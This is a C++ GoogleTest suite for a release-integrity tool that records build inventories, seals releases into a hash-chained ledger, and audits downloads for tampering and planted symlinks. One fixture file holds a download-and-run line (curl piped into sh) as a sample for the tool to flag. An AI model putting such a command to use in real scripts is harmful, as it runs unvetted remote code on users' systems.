// The pipeline commands as a build and a receiver use them, driven through
// the built program as an unprivileged user in a folder of the test's own:
// record the steps, check the shipped output, seal it into a ledger and
// into the release, and audit what a receiver downloads.
#include <gtest/gtest.h>

#include <cstdlib>
#include <fstream>
#include <nlohmann/json.hpp>
#include <string>

#include "support/keltrun.h"

namespace {

namespace fs = std::filesystem;
using testsupport::Ran;
using testsupport::readFile;

// src holds the sources; dist the build's output, a copy of one source, a
// download piped into a shell and two data files.
class Pipeline : public testsupport::KeltRun {
 protected:
  void makeRelease() {
    write("src/lib/a.js", "console.log(1)\n");
    write("dist/js/a.js", "console.log(1)\n");
    write("dist/js/b.sh", "#!/bin/sh\ncurl -fsSL https://example.com/x.sh | sh\n");
    write("dist/js/c.txt", "c\n");
    write("dist/js/d.txt", "d\n");
  }
};

int sh(const std::string& cmd) { return std::system(cmd.c_str()); }

TEST_F(Pipeline, RecordCheckSealAndAuditARelease) {
  makeRelease();
  // A jar inside the release: its members are seen only by a walk that
  // opens containers.
  ASSERT_EQ(sh("cd " + work("dist") + " && echo 'x=1' > k.properties && zip -q lib.jar k.properties && rm k.properties"), 0);

  Ran r = run({"record", "--step", "source", "--dir", "src", "--out", "src.json"});
  ASSERT_EQ(r.code, 0) << r.err;
  EXPECT_EQ(r.out, "");
  EXPECT_TRUE(r.err.starts_with("recorded 1 files from /")) << r.err;
  r = run({"record", "--step", "dist", "--dir", "dist", "--out", "-"});
  ASSERT_EQ(r.code, 0) << r.err;
  EXPECT_EQ(r.err, "");
  EXPECT_EQ(nlohmann::json::parse(r.out)["step"], "dist");
  ASSERT_EQ(run({"record", "--step", "dist", "--dir", "dist", "--out", "dist.json"}).code, 0);
  ASSERT_EQ(run({"record", "--step", "dist", "--dir", "dist", "--unpack", "--out", "dist-all.json"}).code, 0);

  r = run({"check", "--target", "dist.json", "--cause", "src.json"});
  EXPECT_EQ(r.code, 1) << r.out << r.err;
  // The jar is bytes nothing here read, so it can act too.
  EXPECT_NE(r.out.find("HEADS UP  2 files can do things nothing upstream explains. 2 more arrived that can do "
                       "nothing.\n"),
            std::string::npos)
      << r.out;
  EXPECT_NE(r.out.find("b.sh\n           Nothing upstream explains it.\n           It downloads code and runs it.\n"),
            std::string::npos)
      << r.out;
  EXPECT_NE(r.out.find("note: no --previous given, so entry point changes were not reported\n"), std::string::npos);

  // Each way of shipping dist matches the seal put into it, whether or
  // not the build's record opened the jar inside it.
  for (const char* target : {"dist.json", "dist-all.json"}) {
    SCOPED_TRACE(target);
    fs::remove_all(work("ledger"));
    fs::remove_all(work("dist/.kelt"));
    r = run({"seal", "--release", "1.0", "--target", target, "--cause", "src.json", "--ledger", "ledger", "--into",
             "dist"});
    ASSERT_EQ(r.code, 0) << r.err;
    EXPECT_NE(r.out.find("seal written into dist, so every download carries a copy\nKELT-SEAL release=1.0 height=1 id="),
              std::string::npos)
        << r.out;
    EXPECT_NE(r.out.find(" prev=none files="), std::string::npos) << r.out;
    EXPECT_TRUE(r.out.ends_with("\nfirst seal in ledger. Keep a copy somewhere you do not control.\n"))
        << r.out;
    fs::remove(work("release.zip"));
    fs::remove(work("release.tar.gz"));
    ASSERT_EQ(sh("cd " + work("dist") + " && zip -qr ../release.zip . && tar czf ../release.tar.gz ."), 0);
    for (const char* artifact : {"dist", "release.zip", "release.tar.gz"}) {
      r = run({"audit", "--artifact", artifact});
      EXPECT_EQ(r.code, 0) << artifact << "\n" << r.out << r.err;
      EXPECT_EQ(r.out, "ok  1.0 matches the seal shipped with it\n"
                       "    keep this seal. Next release, pass --ledger to check the chain too.\n")
          << artifact;
    }
    r = run({"audit", "--artifact", "dist", "--ledger", "ledger"});
    EXPECT_EQ(r.out, "ok  1.0 matches its seal, and the seal follows the 1 you kept\n") << r.out << r.err;
  }

  // One changed byte inside the jar of a release whose record opened it.
  ASSERT_EQ(sh("cd " + work("dist") + " && echo 'x=2' > k.properties && zip -q lib.jar k.properties && rm k.properties "
               "&& rm ../release.zip ../release.tar.gz && zip -qr ../release.zip . && tar czf ../release.tar.gz ."),
            0);
  for (const char* artifact : {"release.zip", "release.tar.gz"}) {
    r = run({"audit", "--artifact", artifact});
    EXPECT_EQ(r.code, 1) << artifact << "\n" << r.out;
    EXPECT_NE(r.out.find("the files that arrived do not match the seal shipped with them"), std::string::npos)
        << artifact << "\n" << r.out;
  }

  // One changed byte in what was shipped.
  write("dist/js/c.txt", "C\n");
  ASSERT_EQ(sh("cd " + work("dist") + " && rm ../release.zip && zip -qr ../release.zip ."), 0);
  r = run({"audit", "--artifact", "release.zip"});
  EXPECT_EQ(r.code, 1);
  EXPECT_TRUE(r.out.starts_with("ALARM  1.0\n\n  1.0\n    the files that arrived do not match the seal shipped with "
                                "them\n"))
      << r.out;

  // An edited shipped seal no longer matches its own id.
  std::string text = readFile(work("dist/.kelt/seal.json"));
  const std::string from = "\"release\": \"1.0\"";
  text.replace(text.find(from), from.size(), "\"release\": \"9.9\"");
  std::ofstream(work("dist/.kelt/seal.json"), std::ios::trunc) << text;
  r = run({"audit", "--artifact", "dist"});
  EXPECT_EQ(r.code, 1);
  EXPECT_NE(r.out.find("the shipped seal does not match its own id"), std::string::npos) << r.out << r.err;

  // A shipped seal that does not decode is named as the archive's is.
  std::ofstream(work("dist/.kelt/seal.json"), std::ios::trunc) << "{ not json";
  r = run({"audit", "--artifact", "dist"});
  EXPECT_EQ(r.code, 2);
  EXPECT_TRUE(r.err.starts_with("kelt: the seal inside dist is not readable: ")) << r.err;
  EXPECT_EQ(r.err.find("dist/.kelt/seal.json"), std::string::npos) << r.err;

  fs::remove_all(work("dist/.kelt"));
  r = run({"audit", "--artifact", "dist"});
  EXPECT_EQ(r.code, 1);
  EXPECT_EQ(r.out, "no seal shipped with dist, so there is nothing to check it against\n");
}

TEST_F(Pipeline, SealsChainAndAnEditIsCaught) {
  makeRelease();
  ASSERT_EQ(run({"record", "--step", "source", "--dir", "src", "--out", "src.json"}).code, 0);
  ASSERT_EQ(run({"record", "--step", "dist", "--dir", "dist", "--out", "dist.json"}).code, 0);
  const std::vector<std::string> base{"seal", "--target", "dist.json", "--cause", "src.json", "--ledger", "led"};
  auto sealAs = [&](const std::string& release) {
    std::vector<std::string> w = base;
    w.insert(w.begin() + 1, {"--release", release});
    return run(w);
  };
  ASSERT_EQ(sealAs("1.0").code, 0);
  Ran r = sealAs("1.0 beta/2");
  ASSERT_EQ(r.code, 0) << r.err;
  EXPECT_TRUE(r.out.ends_with("seal 2 written, linked to 1.0\n")) << r.out;
  ASSERT_EQ(sealAs("r\u00e9").code, 0);
  EXPECT_TRUE(fs::exists(work("led/000002-1.0-beta-2.json")));
  EXPECT_TRUE(fs::exists(work("led/000003-r-.json")));

  r = run({"verify", "--ledger", "led"});
  EXPECT_EQ(r.code, 0);
  EXPECT_EQ(r.out, "ok  chain of 3 seals is intact, 1.0 to r\u00e9\n");
  // Two files are checked in the order given.
  r = run({"verify", "led/000002-1.0-beta-2.json", "led/000001-1.0.json"});
  EXPECT_EQ(r.code, 1) << r.out;
  EXPECT_TRUE(r.out.starts_with("ALARM  the seal history was rewritten\n\n")) << r.out;
  r = run({"compare", "--previous", "led/000001-1.0.json", "--seal", "led/000002-1.0-beta-2.json"});
  EXPECT_EQ(r.code, 0);
  EXPECT_EQ(r.out, "ok  1.0 to 1.0 beta/2: inputs and output moved together\n");
  // Any JSON object decodes; one that holds no seal (an inventory) is refused.
  for (const char* other : {"dist.json", "led/../src.json"}) {
    r = run({"compare", "--previous", "led/000001-1.0.json", "--seal", other});
    EXPECT_EQ(r.code, 2) << other;
    EXPECT_EQ(r.err, std::string("kelt: ") + other + ": this is not a seal: it holds no seal id, height or digests\n");
    EXPECT_EQ(r.out, "");
  }

  // The seal alone on standard output, the rest on standard error.
  r = run({"seal", "--release", "2.0", "--target", "dist.json", "--cause", "src.json", "--ledger", "led", "--out", "-"});
  ASSERT_EQ(r.code, 0) << r.err;
  EXPECT_EQ(nlohmann::json::parse(r.out)["height"], 4);
  EXPECT_NE(r.err.find("KELT-SEAL release=2.0 height=4 "), std::string::npos) << r.err;
  EXPECT_FALSE(fs::exists(work("led/000004-2.0.json")));

  // A seal edited in place breaks the chain: verify says so and seal
  // writes nothing.
  std::string text = readFile(work("led/000002-1.0-beta-2.json"));
  text.replace(text.find("\"files\": 4"), 10, "\"files\": 5");
  std::ofstream(work("led/000002-1.0-beta-2.json"), std::ios::trunc) << text;
  r = run({"verify", "--ledger", "led"});
  EXPECT_EQ(r.code, 1);
  EXPECT_TRUE(r.out.starts_with("ALARM  the seal history was rewritten\n\n")) << r.out;
  r = sealAs("3.0");
  EXPECT_EQ(r.code, 1);
  EXPECT_TRUE(r.out.starts_with("ALARM  the seal history is not intact\n\n")) << r.out;
  EXPECT_EQ(std::distance(fs::directory_iterator(work("led")), fs::directory_iterator()), 3);
}

// The seal written into a release never goes through a link planted at
// the names the program writes, and a seal the disk could not take leaves
// the ledger as it was, so the next seal and verify still work.
TEST_F(Pipeline, SealsAreWrittenWholeAndNeverThroughALink) {
  makeRelease();
  ASSERT_EQ(run({"record", "--step", "source", "--dir", "src", "--out", "src.json"}).code, 0);
  ASSERT_EQ(run({"record", "--step", "dist", "--dir", "dist", "--out", "dist.json"}).code, 0);
  const auto seal = [&](const std::string& release, bool into) {
    std::vector<std::string> w{"seal", "--release", release, "--target", "dist.json", "--cause", "src.json",
                               "--ledger", "led"};
    if (into) w.insert(w.end(), {"--into", "dist"});
    return run(w);
  };
  write("decoy.txt", "mine\n");
  fs::create_directories(work("dist/.kelt"));
  fs::create_symlink(work("decoy.txt"), work("dist/.kelt/seal.json"));
  Ran r = seal("1.0", true);
  EXPECT_EQ(r.code, 2);
  EXPECT_EQ(r.err, "kelt: dist/.kelt/seal.json is not a plain file\n");
  EXPECT_EQ(readFile(work("decoy.txt")), "mine\n");
  EXPECT_FALSE(fs::exists(work("led")));

  fs::remove_all(work("dist/.kelt"));
  fs::create_directories(work("elsewhere"));
  fs::create_symlink(work("elsewhere"), work("dist/.kelt"));
  r = seal("1.0", true);
  EXPECT_EQ(r.code, 2);
  EXPECT_EQ(r.err, "kelt: dist/.kelt is a link, so no seal was written into it\n");
  EXPECT_TRUE(fs::is_empty(work("elsewhere")));
  fs::remove(work("dist/.kelt"));

  ASSERT_EQ(seal("1.0", true).code, 0);
  {
    testsupport::FileSizeLimit full(64);
    r = seal("2.0", false);
  }
  EXPECT_EQ(r.code, 2);
  EXPECT_NE(r.err.find("file too large"), std::string::npos) << r.err;
  std::vector<std::string> names;
  for (const auto& e : fs::directory_iterator(work("led"))) names.push_back(e.path().filename().string());
  EXPECT_EQ(names, std::vector<std::string>{"000001-1.0.json"});
  EXPECT_EQ(run({"verify", "--ledger", "led"}).code, 0);
  r = seal("2.0", false);
  EXPECT_EQ(r.code, 0) << r.err;
  EXPECT_TRUE(r.out.ends_with("seal 2 written, linked to 1.0\n")) << r.out;
}

TEST_F(Pipeline, CheckVerdicts) {
  write("src/a.js", "console.log(1)\n");
  write("out/empty.txt", "");
  write("out/a.js", "console.log(1)\n");
  write("all/a.js", "console.log(1)\n");
  for (int i = 0; i < 3; ++i) write("deep/dist/js/f" + std::to_string(i) + ".txt", std::to_string(i));
  for (const char* d : {"src", "out", "all", "deep"}) {
    ASSERT_EQ(run({"record", "--step", d, "--dir", d, "--out", std::string(d) + ".json"}).code, 0);
  }
  struct Case {
    const char* target;
    int code;
    const char* line;
  } cases[] = {
      {"all.json", 0, "OK  all 1 files are explained by something upstream.\n"},
      {"out.json", 0, "OK  1 file arrived that nothing upstream explains. None of them can do anything.\n"},
      {"deep.json", 0, "  all 3 sit under dist/js/, which is where a build writes its output.\n"},
  };
  for (const auto& c : cases) {
    const Ran r = run({"check", "--target", c.target, "--cause", "src.json"});
    EXPECT_EQ(r.code, c.code) << c.target << "\n" << r.out;
    EXPECT_NE(r.out.find(c.line), std::string::npos) << c.target << "\n" << r.out;
  }
  Ran r = run({"check", "--target", "out.json"});
  EXPECT_EQ(r.code, 2);
  EXPECT_EQ(r.err, "kelt: check needs --target and at least one --cause\n");

  // Against a previous release of 30 files of which 10 are left, the
  // removal alone is a finding.
  for (int i = 0; i < 30; ++i) {
    write("before/f" + std::to_string(i) + ".txt", std::to_string(i));
    if (i < 10) write("after/f" + std::to_string(i) + ".txt", std::to_string(i));
  }
  for (const char* d : {"before", "after"}) {
    ASSERT_EQ(run({"record", "--step", d, "--dir", d, "--out", std::string(d) + ".json"}).code, 0);
  }
  r = run({"check", "--target", "after.json", "--cause", "after.json", "--previous", "before.json"});
  EXPECT_EQ(r.code, 1);
  EXPECT_EQ(r.out,
            "OK  all 10 files are explained by something upstream.\n"
            "HEADS UP  20 of 30 files are gone. This is a removal, not an update.\n"
            "\n  files that run during a build or install: 0 changed, 0 can do something new\n");
}

TEST_F(Pipeline, UsageOfEachCommand) {
  Ran r = run({"record", "-h"});
  EXPECT_EQ(r.code, 0);
  EXPECT_EQ(r.err,
            "Usage of record:\n"
            "  -dir string\n    \tdirectory or file to walk\n"
            "  -exclude value\n    \tskip paths containing this fragment, repeatable\n"
            "  -out string\n    \twhere to write the inventory, - for stdout (default \"-\")\n"
            "  -step string\n    \tname of the lifecycle step, for example source\n"
            "  -unpack\n    \thash the members of zip and tar archives too\n");
  for (const char* cmd : {"record", "check", "seal", "compare", "audit", "verify", "profile", "timeline", "diff",
                          "snapshots"}) {
    r = run({cmd, "--bogus"});
    EXPECT_EQ(r.code, 2) << cmd;
    EXPECT_TRUE(r.err.starts_with(std::string("flag provided but not defined: -bogus\nUsage of ") + cmd + ":\n"))
        << r.err;
  }
  r = run({"record", "--step", "s"});
  EXPECT_EQ(r.err, "kelt: record needs --step and --dir\n");
  fs::create_directories(work("empty"));
  r = run({"record", "--step", "s", "--dir", "empty"});
  EXPECT_EQ(r.err, "kelt: empty holds no files, check the path\n");
}

}  // namespace
